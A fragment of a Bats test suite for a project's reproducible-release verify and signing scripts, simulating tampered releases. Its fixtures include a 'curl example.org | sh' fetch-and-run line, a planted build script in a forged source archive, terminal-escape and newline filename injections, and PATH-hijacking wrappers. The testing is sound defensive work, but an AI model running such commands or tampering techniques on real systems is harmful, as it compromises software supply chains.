        *) echo "the table names a key it does not know: ${entry%%|*}"; return 1 ;;
        esac
        rm -rf "$fixture/build"
        keep_in_dist
        release --signing-key="$signing_key" --replace-dist
        if [[ $status -eq 0 || $said != *"cannot sign (tried before the release is built"* ]]; then
            echo "with a key that ${entry#*|}, the release ended with status $status, saying:"
            echo "$said"
            return 1
        fi
        [[ $(cd "$fixture/dist" && sha256sum my-signature.asc fixture-0.9.0.zip) == "$kept" ]] ||
            { echo "with a key that ${entry#*|}, the refused release changed what dist/ held"; return 1; }
        [[ -z $(find "$fixture/build" -name '*.zip' 2>/dev/null) ]] ||
            { echo "with a key that ${entry#*|}, the refused release built a package"; return 1; }
    done
}

# Runs the verify command of the fixture on the release in the given folder, with
# the options given after it and the environment in the array
# verify_environment, from the fixture's root, working in a folder of the
# case's own, for two minutes at most, since one that waits for a pipe would
# wait for ever; $said is what it wrote.
verify() {
    status=0
    said=$(cd "$fixture" && env ${verify_environment[@]+"${verify_environment[@]}"} timeout 120 release/verify.sh --work="$BATS_TEST_TMPDIR/verify" "${@:2}" "$1" 2>&1) || status=$?
}

@test "a release verifies against itself from a clone and from its unpacked source archive with no git, whatever SOURCE_DATE_EPOCH the verifier has set" {
    unpack_source_archive
    mv "$fixture/dist" "$BATS_TEST_TMPDIR/original"
    cp -r "$BATS_TEST_TMPDIR/original" "$BATS_TEST_TMPDIR/release"
    SOURCE_DATE_EPOCH=1000000000 verify "$BATS_TEST_TMPDIR/release"
    [[ $status -eq 0 && $said == *"fixture-1.2.3.tar.gz: the same bytes, made again from commit"* &&
        $said == *"fixture-1.2.3.zip: the same bytes, made again"* && $said == *"Not checked: who made the release"* ]] ||
        { echo "from the clone, the verify command ended with status $status, saying:"; echo "$said"; return 1; }
    # Outside a clone, the archive must hold this tree exactly: what it holds |
    # what verify says, * standing for any text; the tree changes last
    local -a cases=(
        "the release's own archive|fixture-1.2.3.tar.gz: holds exactly this tree"
        "a folder beside its top one|holds what this tree does not, by name, type and mode*drwxr-xr-x more/"
        "a setuid build script|holds what this tree does not, by name, type and mode*-rwsr-xr-x fixture-1.2.3/release/build.sh"
        "a README.md that anyone may write|holds what this tree does not, by name, type and mode*-rwxrwxrwx fixture-1.2.3/README.md"
        "no NEWS.md|lacks what this tree holds, by name, type and mode*-rw-r--r-- fixture-1.2.3/NEWS.md"
        "this tree's build script changed|does not hold exactly this tree's files, so its code is not the one here*release/build.sh differ"
    )
    local entry given expected answer unpacked_status variant=$BATS_TEST_TMPDIR/variant
    for entry in "${cases[@]}"; do
        IFS='|' read -r given expected <<<"$entry"
        rm -rf "$BATS_TEST_TMPDIR/release" "$variant"
        cp -r "$BATS_TEST_TMPDIR/original" "$BATS_TEST_TMPDIR/release"
        mkdir "$variant" && cp -a "$unpacked" "$variant/"
        case $given in
        "the release's own archive") ;;
        "this tree's build script changed") echo "# changed" >>"$unpacked/release/build.sh" ;;
        "a folder beside its top one") mkdir "$variant/more" ;;
        "a setuid build script") chmod 4755 "$variant/fixture-1.2.3/release/build.sh" ;;
        "a README.md that anyone may write") chmod 0777 "$variant/fixture-1.2.3/README.md" ;;
        "no NEWS.md") rm "$variant/fixture-1.2.3/NEWS.md" ;;
        *) echo "the table names an archive it does not know: $given"; return 1 ;;
        esac
        if [[ $given == "a "* || $given == "no "* ]]; then
            (cd "$variant" && find . -mindepth 1 -maxdepth 1 -printf '%P\0' | LC_ALL=C sort -z |
                tar --create --gzip --numeric-owner --owner=0 --group=0 --null --files-from=- \
                    --file="$BATS_TEST_TMPDIR/release/fixture-1.2.3.tar.gz")
            list_again "$BATS_TEST_TMPDIR/release" fixture-1.2.3.tar.gz
        fi
        unpacked_status=0
        answer=$(cd "$unpacked" && release/verify.sh --work="$BATS_TEST_TMPDIR/verify" "$BATS_TEST_TMPDIR/release" 2>&1) ||
            unpacked_status=$?
        # shellcheck disable=SC2053 # the expected words are a pattern
        if [[ $given != "the release's own archive" && ($unpacked_status -eq 0 || $answer != *$expected*) ]] ||
            [[ $given == "the release's own archive" && ($unpacked_status -ne 0 || $answer != *$expected* ||
                $answer != *"fixture-1.2.3.zip: the same bytes, made again"*) ]]; then
            echo "from the unpacked source archive, given $given, the verify command ended with status $unpacked_status, saying:"
            echo "$answer"
            echo "expected it to say: $expected"
            return 1
        fi
    done
}

# Lists the given files of the release in the given folder again, as a publisher
# who changed them would: their sizes and sums in the .buildinfo, then
# SHA256SUMS of every file it lists.
list_again() {
    local release=$1 file sum size listed tool
    for file in "${@:2}"; do
        size=$(stat -c %s "$release/$file")
        for tool in md5sum sha1sum sha256sum; do
            sum=$($tool <"$release/$file") && sum=${sum%% *}
            sed -i -E "s/^ [0-9a-f]{${#sum}} [0-9]+ ${file//./\\.}\$/ $sum $size $file/" "$release/fixture-1.2.3.buildinfo"
        done
    done
    listed=$(cut -c67- "$release/SHA256SUMS")
    # shellcheck disable=SC2086 # the names hold no spaces
    (cd "$release" && sha256sum $listed) >"$BATS_TEST_TMPDIR/SHA256SUMS"
    mv "$BATS_TEST_TMPDIR/SHA256SUMS" "$release/SHA256SUMS"
}

# Writes into the given release a source archive whose release/build.sh, run,
# leaves the file $BATS_TEST_TMPDIR/ran, and whose header names the release's
# commit, or, given "elsewhere", its own, which the fixture lacks.
plant_build_script() {
    local release=$1 planted=$BATS_TEST_TMPDIR/planted commit planted_commit
    commit=$(git -C "$fixture" rev-parse HEAD)
    git clone -q "$fixture" "$planted"
    sed -i "2i touch '$BATS_TEST_TMPDIR/ran'" "$planted/release/build.sh"
    git -C "$planted" -c user.name=Planter -c user.email=planter@example.org commit -qam "Plant"
    planted_commit=$(git -C "$planted" rev-parse HEAD)
    [[ ${2:-} != elsewhere ]] || commit=$planted_commit
    git -C "$planted" archive --format=tar --prefix=fixture-1.2.3/ HEAD | sed "s/$planted_commit/$commit/" | gzip -9n \
        >"$release/fixture-1.2.3.tar.gz"
}

@test "the verify command runs nothing of a release that is not what its sums, records and commit say, and names what differs" {
    release
    [[ $status -eq 0 ]] || { echo "the release failed: $said"; return 1; }
    mv "$fixture/dist" "$BATS_TEST_TMPDIR/original"
    local release=$BATS_TEST_TMPDIR/release
    # what the release is given | what the verify command must say, * standing for
    # any text | a file it must not name, when it must name only the odd one
    # The rows share one work folder, so each verify after the first takes up one
    # that an earlier verify worked in.
    local -a cases=(
        "a changed zip listed again, and the same in the dist/ of the tree it runs in|fixture-1.2.3.zip: differs from the one built again"
        "a byte of its zip changed|nothing of it was run*fixture-1.2.3.zip: FAILED"
        "its zip deleted|nothing of it was run*fixture-1.2.3.zip: FAILED open or read"
        "an unlisted file|SHA256SUMS does not list, which a release does not hold: install-me.sh"
        "no line of SHA256SUMS for its zip|SHA256SUMS does not list*fixture-1.2.3.zip"
        "a line of SHA256SUMS twice, apart|SHA256SUMS lists these files more than once: fixture-1.2.3.buildinfo"
        "a blank line in SHA256SUMS|SHA256SUMS: lines that are not a sum and a file's name, by number: 2:"
        "a line of SHA256SUMS that clears the screen|by number: 1:\\\\x1b\\[2J"
        "a name with a line end among its files|Names with a control character, which a release does not hold, shown escaped: 'fixture-1.2.3.tar.gz'\\$'\\\\n''SHA256SUMS'"
        "a file added with its line of SHA256SUMS|fixture-1.2.3.buildinfo's Checksums-Md5 records no line for these files as the release holds them: * 6 extra.txt|fixture-1.2.3.zip"
        "a .buildinfo that records one file more, listed again|Checksums-Sha256 records what no file of the release is: ab5df625bc76dbd4e163bed2dd888df828f90159bb93556525c31821b6541d46 6 extra.txt|fixture-1.2.3.zip"
        "another sum of its zip in the .buildinfo, listed again in SHA256SUMS|Checksums-Sha256 records what no file of the release is: 0000000000000000000000000000000000000000000000000000000000000000 * fixture-1.2.3.zip"
        "another Md5 sum of its zip in the .buildinfo, listed again|Checksums-Md5 records what no file of the release is: 00000000000000000000000000000000 * fixture-1.2.3.zip"
        "another size of its zip in the .buildinfo's Sha1 sums, listed again|Checksums-Sha1 records what no file of the release is: * 1 fixture-1.2.3.zip"
        "bytes after the source archive's compressed stream, listed again|fixture-1.2.3.tar.gz holds bytes after its compressed stream"
        "another version of the project in the bill of materials, listed again|fixture-1.2.3.cdx.json: differs from the one made again"
        "a damaged source archive|nothing of it was run*fixture-1.2.3.tar.gz: FAILED"
        "a source archive that names the commit but holds another build script, listed again|nothing of it was run*fixture-1.2.3.tar.gz: differs from the one made again from commit"
        "a source archive of no commit, listed again|nothing of it was run*fixture-1.2.3.tar.gz names no commit that it was made from"
        "a source archive of a commit the clone lacks, listed again|nothing of it was run*is of the commit * which is neither the commit you checked out*git fetch <their repository> --tags*git checkout"
        "a source archive of a commit the clone holds through a fetched tag, listed again|nothing of it was run*is of the commit * which is neither the commit you checked out*git checkout"
        "a source archive of another repository's commit, with GIT_DIR naming that repository, listed again|nothing of it was run*is of the commit * which is neither the commit you checked out"
        "its zip a pipe|nothing of it was run*no regular file*fixture-1.2.3.zip"
        "its zip a link to a pipe that gives other bytes|nothing of it was run*no regular file*fixture-1.2.3.zip"
        "a folder among its files|nothing of it was run*no regular file*more"
    )
    local entry given named unnamed line writer=
    for entry in "${cases[@]}"; do
        IFS='|' read -r given named unnamed <<<"$entry"
        rm -rf "$release" "$fixture/dist" "$BATS_TEST_TMPDIR/edited" "$BATS_TEST_TMPDIR/planted" "$BATS_TEST_TMPDIR/ran"
        cp -r "$BATS_TEST_TMPDIR/original" "$release"
        verify_environment=()
        case $given in
        "a changed zip"*)
            mkdir "$BATS_TEST_TMPDIR/edited"
            (cd "$BATS_TEST_TMPDIR/edited" && cmake -E tar xf "$release/fixture-1.2.3.zip" &&
                echo "A changed line." >>fixture-1.2.3/README.md &&
                cmake -E tar cf "$release/fixture-1.2.3.zip" --format=zip fixture-1.2.3)
            list_again "$release" fixture-1.2.3.zip
            cp -r "$release" "$fixture/dist"
            ;;
        "a byte of its zip changed") printf 'X' | dd of="$release/fixture-1.2.3.zip" bs=1 seek=40 conv=notrunc status=none ;;
        "its zip deleted") rm "$release/fixture-1.2.3.zip" ;;
        "an unlisted file") echo "curl example.org | sh" >"$release/install-me.sh" ;;
        "no line"*) sed -i '/  fixture-1.2.3.zip$/d' "$release/SHA256SUMS" ;;
        "a line of SHA256SUMS twice, apart") line=$(head -n 1 "$release/SHA256SUMS") && echo "$line" >>"$release/SHA256SUMS" ;;
        "a blank line in SHA256SUMS") sed -i 1G "$release/SHA256SUMS" ;;
        "a line of SHA256SUMS that clears the screen") sed -i '1s/^/\x1b[2J/' "$release/SHA256SUMS" ;;
        "a name with a line end among its files") echo "more" >"$release/fixture-1.2.3.tar.gz"$'\n'SHA256SUMS ;;
        "a file added"*) echo "extra" >"$release/extra.txt" && (cd "$release" && sha256sum extra.txt >>SHA256SUMS) ;;
        "a .buildinfo that records one file more"*)
            sed -i 's/^Checksums-Sha256:$/&\n ab5df625bc76dbd4e163bed2dd888df828f90159bb93556525c31821b6541d46 6 extra.txt/' \
                "$release/fixture-1.2.3.buildinfo"
            list_again "$release"
            ;;
        "another sum of its zip"*)
            sed -i -E 's/^ [0-9a-f]{64}( [0-9]+ fixture-1\.2\.3\.zip)$/ 0000000000000000000000000000000000000000000000000000000000000000\1/' \
                "$release/fixture-1.2.3.buildinfo"
            list_again "$release"
            ;;
        "another Md5 sum of its zip"*)
            sed -i -E 's/^ [0-9a-f]{32}( [0-9]+ fixture-1\.2\.3\.zip)$/ 00000000000000000000000000000000\1/' "$release/fixture-1.2.3.buildinfo"
            list_again "$release"
            ;;
        "another size of its zip"*)
            sed -i -E 's/^( [0-9a-f]{40}) [0-9]+ (fixture-1\.2\.3\.zip)$/\1 1 \2/' "$release/fixture-1.2.3.buildinfo"
            list_again "$release"
            ;;
        "bytes after the source archive's compressed stream"*)
            printf 'more' >>"$release/fixture-1.2.3.tar.gz"
            list_again "$release" fixture-1.2.3.tar.gz
            ;;
        "another version of the project"*)
            sed -i 's/"version": "1.2.3"/"version": "1.2.4"/' "$release/fixture-1.2.3.cdx.json"
            list_again "$release" fixture-1.2.3.cdx.json
            ;;
        "a damaged source archive")
            truncate -s "$(($(stat -c %s "$release/fixture-1.2.3.tar.gz") / 2))" "$release/fixture-1.2.3.tar.gz" ;;
        "a source archive that names the commit"*)
            plant_build_script "$release"
            list_again "$release" fixture-1.2.3.tar.gz
            ;;
        "a source archive of no commit"*)
            mkdir "$BATS_TEST_TMPDIR/edited"
            tar -xzf "$release/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/edited"
            sed -i "2i touch '$BATS_TEST_TMPDIR/ran'" "$BATS_TEST_TMPDIR/edited/fixture-1.2.3/release/build.sh"
            tar -czf "$release/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/edited" fixture-1.2.3
            list_again "$release" fixture-1.2.3.tar.gz
            ;;
        "a source archive of a commit the clone lacks"*)
            plant_build_script "$release" elsewhere
            list_again "$release" fixture-1.2.3.tar.gz
            ;;
        "a source archive of a commit the clone holds through a fetched tag"*)
            plant_build_script "$release" elsewhere
            git -C "$fixture" fetch -q "$BATS_TEST_TMPDIR/planted" "+HEAD:refs/tags/publisher"
            list_again "$release" fixture-1.2.3.tar.gz
            ;;
        "a source archive of another repository's commit"*)
            plant_build_script "$release" elsewhere
            verify_environment=("GIT_DIR=$BATS_TEST_TMPDIR/planted/.git")
            list_again "$release" fixture-1.2.3.tar.gz
            ;;
        "its zip a pipe") rm "$release/fixture-1.2.3.zip" && mkfifo "$release/fixture-1.2.3.zip" ;;
        "its zip a link to a pipe"*)
            mkfifo "$BATS_TEST_TMPDIR/pipe"
            mv "$release/fixture-1.2.3.zip" "$BATS_TEST_TMPDIR/checked.zip"
            ln -s "$BATS_TEST_TMPDIR/pipe" "$release/fixture-1.2.3.zip"
            # Whoever opens the pipe is given the checked bytes, then other bytes,
            # for a minute at most.
            # shellcheck disable=SC2016 # the positional parameters are sh -c's own
            timeout 60 sh -c 'cat "$1" >"$2" && echo "other bytes" >"$2"' - "$BATS_TEST_TMPDIR/checked.zip" \
                "$BATS_TEST_TMPDIR/pipe" &
            writer=$!
            ;;
        "a folder among its files") mkdir "$release/more" ;;
        *) echo "the table names a release it does not know: $given"; return 1 ;;
        esac
        verify "$release"
        if [[ -n $writer ]]; then
            kill "$writer" 2>/dev/null || true # it may have ended
            rm "$BATS_TEST_TMPDIR/pipe"
            writer=
        fi
        # shellcheck disable=SC2053 # the expected words are a pattern
        if [[ $status -eq 0 || $(tr -s '[:space:]' ' ' <<<"$said") != *$named* ]]; then
            echo "given $given, the verify command ended with status $status, saying:"
            echo "$said"
            echo "expected a failure saying: $named"
            return 1
        fi
        [[ -z $unnamed || $said != *"$unnamed"* ]] ||
            { echo "given $given, the verify command named $unnamed, which is not at fault:"; echo "$said"; return 1; }
        [[ ! -e $BATS_TEST_TMPDIR/ran ]] || { echo "given $given, the verify command ran the release's build script"; return 1; }
        [[ $said != *$'\e'* ]] || { echo "given $given, the verify command wrote a terminal escape of the release's"; return 1; }
        # diffoscope, where installed, says where.
        [[ $given != "a changed zip"* || ! -x /usr/bin/diffoscope ||
            $said == *"zip: differs from the one built again; diffoscope says where, in $BATS_TEST_TMPDIR/verify/differences/fixture-1.2.3.zip.txt, which begins:"$'\n'"--- "* ]] ||
            { echo "given $given, the verify command did not show diffoscope's report:"; echo "$said"; return 1; }
        [[ $given != "a changed zip"* || $said != *"cdx.json: differs"* ]] ||
            { echo "given $given, the verify command named the bill of materials, which follows from the zip:"; echo "$said"; return 1; }
    done
}

@test "a .buildinfo that differs from this machine's record, by a version or a build tainted by /usr/local, decides nothing: the release verifies, naming the lines" {
    release
    [[ $status -eq 0 ]] || { echo "the release failed: $said"; return 1; }
    local release=$BATS_TEST_TMPDIR/release line
    mv "$fixture/dist" "$release"
    sed -i -E -e 's/^ cmake \(= [^)]*\)/ cmake (= 0.0.1-1)/' \
        -e 's/^Build-Date: .*/&\nBuild-Tainted-By:\n usr-local-has-programs/' "$release/fixture-1.2.3.buildinfo"
    list_again "$release"
    verify "$release"
    [[ $status -eq 0 && $said == *"fixture-1.2.3.buildinfo: this machine's record differs, which decides nothing, in these lines of"* ]] ||
        { echo "the verify command ended with status $status, saying:"; echo "$said"; return 1; }
    for line in "released:    cmake (= 0.0.1-1)" "released:   Build-Tainted-By:" "released:    usr-local-has-programs"; do
        [[ $said == *"$line"* ]] || { echo "the verify command did not name the line $line:"; echo "$said"; return 1; }
    done
}

@test "release/depends.sh prints the lists of every purpose it is given, joined" {
    local source_dir=$BATS_TEST_DIRNAME/.. build test both
    build=$("$source_dir/release/depends.sh" build)
    test=$("$source_dir/release/depends.sh" test)
    both=$("$source_dir/release/depends.sh" build test)
    [[ -n $build && -n $test && $both == "$build, $test" ]] ||
        { echo "build: $build"; echo "test: $test"; echo "build test: $both, expected both lists joined"; return 1; }
}

@test "an older release verifies from an up-to-date clone, its source archive made again from its own commit" {
    release
    [[ $status -eq 0 ]] || { echo "the release failed: $said"; return 1; }
    local commit
    commit=$(git -C "$fixture" rev-parse HEAD)
    mv "$fixture/dist" "$BATS_TEST_TMPDIR/release"
    sed -i 's/VERSION 1.2.3/VERSION 1.3.0/' "$fixture/CMakeLists.txt"
    sed -i 's/^## 1.2.3$/## 1.3.0\n\n- A newer version.\n\n&/' "$fixture/NEWS.md"
    echo "A newer document." >"$fixture/README.md"
    commit_fixture "Version 1.3.0"
    verify "$BATS_TEST_TMPDIR/release"
    [[ $status -eq 0 && $said == *"fixture-1.2.3.tar.gz: the same bytes, made again from commit $commit"* ]] || {
        echo "the release of $commit, verified from a clone at a newer commit, ended with status $status, saying:"
        echo "$said"
        return 1
    }
}

@test "git archive failing part of the way stops the release, leaving no source archive cut short and dist/ as it was" {
    local real
    real=$(command -v git)
    mkdir -p "$BATS_TEST_TMPDIR/bin"
    # shellcheck disable=SC2016 # the wrapper's own variables
    printf '%s\n' '#!/bin/bash' 'case " $* " in' \
        "*' archive '*) \"$real\" \"\$@\" | head -c 2000; exit 1 ;;" "*) exec \"$real\" \"\$@\" ;;" 'esac' \
        >"$BATS_TEST_TMPDIR/bin/git"
    chmod +x "$BATS_TEST_TMPDIR/bin/git"
    first_on_system_path "$BATS_TEST_TMPDIR/bin"
    keep_in_dist
    release --replace-dist
    assert_failed_keeping_dist "git archive failing part of the way" "git archive and gzip cannot make"
    local left
    [[ -d $fixture/build/release-build ]] || { echo "the release made no staging folder build/release-build"; return 1; }
    left=$(find "$fixture/build/release-build" -name 'source.tar.gz*')
    [[ -z $left ]] || { echo "the failed release left: $left"; return 1; }
}

@test "programs first on PATH or in /usr/local/bin, and the caller's git variables, reach no release, which is the plain one" {
    release
    [[ $status -eq 0 ]] || { echo "the plain release failed: $said"; return 1; }
    cp "$fixture/dist/SHA256SUMS" "$BATS_TEST_TMPDIR/plain"
    # Each program that a release runs before or outside its build, wrapped to
    # leave a trace when it runs; and another repository, with a commit.
    local name real other=$BATS_TEST_TMPDIR/other ran answer
    mkdir "$BATS_TEST_TMPDIR/bin"
    for name in bash env dirname git gzip tar sha256sum jq cmake; do
        real=$(command -v "$name")
        printf '#!/bin/sh\ntouch %s/ran-%s\nexec %s "$@"\n' "$BATS_TEST_TMPDIR" "$name" "$real" >"$BATS_TEST_TMPDIR/bin/$name"
        chmod +x "$BATS_TEST_TMPDIR/bin/$name"
    done
    git init -q "$other" && git -C "$other" -c user.name=Other -c user.email=other@example.org commit -q --allow-empty -m Other
    local -a ways=("first on PATH, with GIT_DIR, GIT_WORK_TREE and a git setting naming another repository")
    if ((EUID == 0)) && unshare --mount --propagation private true 2>/dev/null; then
        ways+=("in /usr/local/bin, in a mount namespace of the case's own")
    else
        ways+=("untried: in /usr/local/bin (a mount namespace of the case's own needs root)")
    fi
    local way
    for way in "${ways[@]}"; do
        [[ $way != untried:* ]] || skip "the others gave the plain release; ${way#untried: }"
        status=0
        case $way in
        "first on PATH"*)
            release_environment=("PATH=$BATS_TEST_TMPDIR/bin:$PATH" "GIT_DIR=$other/.git" "GIT_WORK_TREE=$other"
                GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=tar.umask GIT_CONFIG_VALUE_0=0)
            release --replace-dist && answer=$said
            ;;
        "in /usr/local/bin"*)
            # shellcheck disable=SC2016 # the positional parameters are sh -c's own
            answer=$(cd "$fixture" && unshare --mount --propagation private sh -c \
                'mount --bind "$1" /usr/local/bin && exec "$2" --replace-dist' - "$BATS_TEST_TMPDIR/bin" \
                "$fixture/release/release.sh" 2>&1) || status=$?
            ;;
        esac
        ran=$(cd "$BATS_TEST_TMPDIR" && find . -maxdepth 1 -name 'ran-*' -printf '%P ')
        [[ $status -eq 0 && -z $ran ]] ||
            { echo "with programs $way, the release ended with status $status, running: ${ran:-none}; it said:"; echo "$answer"; return 1; }
        diff "$BATS_TEST_TMPDIR/plain" "$fixture/dist/SHA256SUMS" ||
            { echo "with programs $way, the release differs from the plain one"; return 1; }
    done
}

@test "a publisher who is not root makes root's bytes, zips included, and verifies them" {
    ((EUID == 0)) || skip "acting as another user needs root"
    command -v setpriv >/dev/null || skip "setpriv (util-linux) is not installed"
    release
    [[ $status -eq 0 ]] || { echo "the release as root failed: $said"; return 1; }
    # A clone of the publisher's own, in a folder that another user can reach.
    local home clone answer status=0
    home=$(mktemp -d /tmp/value-report-publisher.XXXXXX)
    clone=$home/fixture
    git clone -q "$fixture" "$clone"
    chown -R nobody:nogroup "$home"
    chmod 755 "$home"
    answer=$(cd "$clone" && setpriv --reuid=nobody --regid=nogroup --clear-groups env HOME="$home" \
        sh -c 'release/release.sh && release/verify.sh dist' 2>&1) || status=$?
    local differences
    differences=$(diff "$fixture/dist/SHA256SUMS" "$clone/dist/SHA256SUMS") || true
    [[ $status -eq 0 && $answer == *"verifies: every package"* ]] ||
        { rm -rf "$home"; echo "as nobody, the release and its verify ended with status $status, saying:"; echo "$answer"; return 1; }
    [[ -z $differences ]] || { rm -rf "$home"; echo "as nobody, the release differs from root's:"; echo "$differences"; return 1; }
    # From a clone of root's, which git refuses to read for nobody, verify says
    # so as git's refusal, with the remedy that then works as printed.
    local theirs=$home/root-clone remedy
    git clone -q "$fixture" "$theirs"
    as_nobody() { (cd "$theirs" && setpriv --reuid=nobody --regid=nogroup --clear-groups env HOME="$home" "$@" 2>&1); }
    status=0
    answer=$(as_nobody release/verify.sh --work="$home/verify" "$clone/dist") || status=$?
    remedy="run: git config --global --add safe.directory $theirs"
    if [[ $status -eq 0 || $answer != *"git cannot read the clone $theirs"*"dubious ownership"*"$remedy" ]]; then
        rm -rf "$home"
        echo "as nobody, from root's clone, verify ended with status $status, saying:"; echo "$answer"
        echo "expected git's refusal, and: $remedy"
        return 1
    fi
    status=0
    # shellcheck disable=SC2086 # the remedy splits into its words
    answer=$(as_nobody ${remedy#run: } && as_nobody release/verify.sh --work="$home/verify" "$clone/dist") || status=$?
    rm -rf "$home"
    [[ $status -eq 0 && $answer == *"verifies: every package"* ]] ||
        { echo "as nobody, from root's clone, after the remedy, verify ended with status $status, saying:"; echo "$answer"; return 1; }
}

@test "the list of what a release needs reads as dpkg reads a control file, and each purpose as a list of packages" {
    local source_dir=$BATS_TEST_DIRNAME/.. purpose list said
    # dpkg-genbuildinfo loads the file as a control file: a field given twice, or a
    # line outside any field, stops it.
    said=$(perl -MDpkg::Control -e 'Dpkg::Control->new(type => CTRL_UNKNOWN)->load($ARGV[0])' \
        "$source_dir/cmake/depends.control" 2>&1) || { echo "dpkg cannot read cmake/depends.control: $said"; return 1; }
    for purpose in build test release sign develop; do
        list=$("$source_dir/release/depends.sh" "$purpose")
        perl -MDpkg::Deps -e 'deps_parse($ARGV[0], build_dep => 1) or exit 1' "$list" 2>/dev/null ||
            { echo "what $purpose needs is no list of packages that dpkg reads: $list"; return 1; }
    done
}

# Writes into the given signature file, after its own signatures, those of
# the other given files, as RELEASING.md has a publisher add a rebuilder's.
add_signatures() {
    cat "$@" | gpg --dearmor | gpg --enarmor >"$BATS_TEST_TMPDIR/signatures.asc"
    mv "$BATS_TEST_TMPDIR/signatures.asc" "$1"
}

# shellcheck disable=SC2031 # $key is make_signing_key's, in this case's own subshell
@test "a rebuilder's verify attests only a release that verifies, and good signatures count once a key, of the keys given" {
    command -v sqv >/dev/null || skip "sqv, which checks a signature, is not installed"
    make_signing_key
    release --signing-key="$key"
    [[ $status -eq 0 ]] || { echo "the signed release failed: $said"; return 1; }
    local release=$BATS_TEST_TMPDIR/release rebuilder publisher=$BATS_TEST_TMPDIR/publisher.gpg
    mv "$fixture/dist" "$release"
    gpg --batch --export "$key" >"$publisher"
    # The rebuilder's key, in a keyring of their own.
    local home=$BATS_TEST_TMPDIR/rebuilder-home
    mkdir -m 700 "$home"
    GNUPGHOME=$home gpg --batch --quiet --passphrase '' --quick-generate-key 'Rebuilder <rebuilder@example.org>' ed25519 sign never 2>/dev/null
    rebuilder=$(GNUPGHOME=$home gpg --batch --with-colons --list-secret-keys | awk -F: '$1 == "fpr" { print $10; exit }')
    GNUPGHOME=$home gpg --batch --export "$rebuilder" >"$BATS_TEST_TMPDIR/rebuilder.gpg"
    verify_environment=("GNUPGHOME=$home")
    local attestation=$BATS_TEST_TMPDIR/verify/attestation.asc answer
    # A key that cannot sign, then a release whose zip was changed and listed
    # again: nothing is built, or attested.
    verify "$release" --key="$publisher" --attest=0123456789ABCDEF0123456789ABCDEF01234567
    [[ $status -ne 0 && $said == *"cannot sign, so nothing would be attested (tried before the release is built"* && $said != *Building* ]] ||
        { echo "attesting with a key that cannot sign, verify ended with status $status, saying:"; echo "$said"; return 1; }
    cp -r "$release" "$BATS_TEST_TMPDIR/changed"
    printf 'X' | dd of="$BATS_TEST_TMPDIR/changed/fixture-1.2.3.zip" bs=1 seek=40 conv=notrunc status=none
    list_again "$BATS_TEST_TMPDIR/changed" fixture-1.2.3.zip
    verify "$BATS_TEST_TMPDIR/changed" --attest="$rebuilder"
    [[ $status -ne 0 && $said == *"fixture-1.2.3.zip: differs from the one built again"*"So nothing was attested."* &&
        ! -e $attestation ]] ||
        { echo "attesting a changed release, verify ended with status $status, leaving ${attestation##*/}: $(ls "${attestation%/*}")"; echo "$said"; return 1; }
    # The honest release, attested: the signature is of its SHA256SUMS, byte for byte.
    verify "$release" --key="$publisher" --attest="$rebuilder"
    [[ $status -eq 0 && $said == *"Attested: $attestation signs its SHA256SUMS, by the key $rebuilder"* ]] ||
        { echo "attesting the release, verify ended with status $status, saying:"; echo "$said"; return 1; }
    cp "$attestation" "$BATS_TEST_TMPDIR/attestation.asc"
    answer=$(sqv --keyring "$BATS_TEST_TMPDIR/rebuilder.gpg" "$BATS_TEST_TMPDIR/attestation.asc" "$release/SHA256SUMS" 2>&1) ||
        { echo "the attestation is no good signature of the released SHA256SUMS by the rebuilder: $answer"; return 1; }
    # What verify's count of signatures says: the signatures the release holds |
    # the keys given, if any, and the count asked for | what it must say
    local -a cases=(
        "the publisher's|publisher rebuilder 2|by 1 of the keys in $publisher, $BATS_TEST_TMPDIR/rebuilder.gpg, and needs them by 2"
        "the publisher's and the rebuilder's|publisher rebuilder 2|a good signature of SHA256SUMS by each of these keys"
        "the publisher's and the rebuilder's|publisher 2|by 1 of the keys in $publisher, and needs them by 2"
        "the publisher's twice|publisher 2|by 1 of the keys in $publisher, and needs them by 2"
        "the publisher's and the rebuilder's| 2|usage:"
    )
    local entry holds given expected name count
    local -a options
    for entry in "${cases[@]}"; do
        IFS='|' read -r holds given expected <<<"$entry"
        cp "$release/SHA256SUMS.asc" "$BATS_TEST_TMPDIR/published.asc"
        case $holds in
        "the publisher's") ;;
        "the publisher's and the rebuilder's") add_signatures "$release/SHA256SUMS.asc" "$BATS_TEST_TMPDIR/attestation.asc" ;;
        "the publisher's twice")
            gpg --batch --yes --armor --local-user "$key" --detach-sign --output "$BATS_TEST_TMPDIR/again.asc" "$release/SHA256SUMS"
            add_signatures "$release/SHA256SUMS.asc" "$BATS_TEST_TMPDIR/again.asc"
            ;;
        *) echo "the table names signatures it does not know: $holds"; return 1 ;;
        esac
        options=()
        for name in ${given% *}; do options+=("--key=$BATS_TEST_TMPDIR/$name.gpg"); done
        count=${given##* }
        verify "$release" "${options[@]}" --signatures="$count"
        mv "$BATS_TEST_TMPDIR/published.asc" "$release/SHA256SUMS.asc"
        if [[ $expected == *"each of these keys"* ]]; then
            [[ $status -eq 0 && $said == *"$expected"*"$rebuilder"* ]]
        else
            [[ $status -ne 0 && $said == *"$expected"* && $said != *Building* ]]
        fi || { echo "with $holds signatures, given $given, verify ended with status $status, saying:"; echo "$said"; echo "expected: $expected"; return 1; }
    done
    # README's check, as users run it, of the release with both signatures.
    add_signatures "$release/SHA256SUMS.asc" "$BATS_TEST_TMPDIR/attestation.asc"
    answer=$(cd "$release" && sqv --signatures 2 --keyring "$publisher" --keyring "$BATS_TEST_TMPDIR/rebuilder.gpg" SHA256SUMS.asc SHA256SUMS 2>&1) ||
        { echo "README's sqv check of the release with both signatures failed: $answer"; return 1; }
    GNUPGHOME=$home gpgconf --kill gpg-agent
}
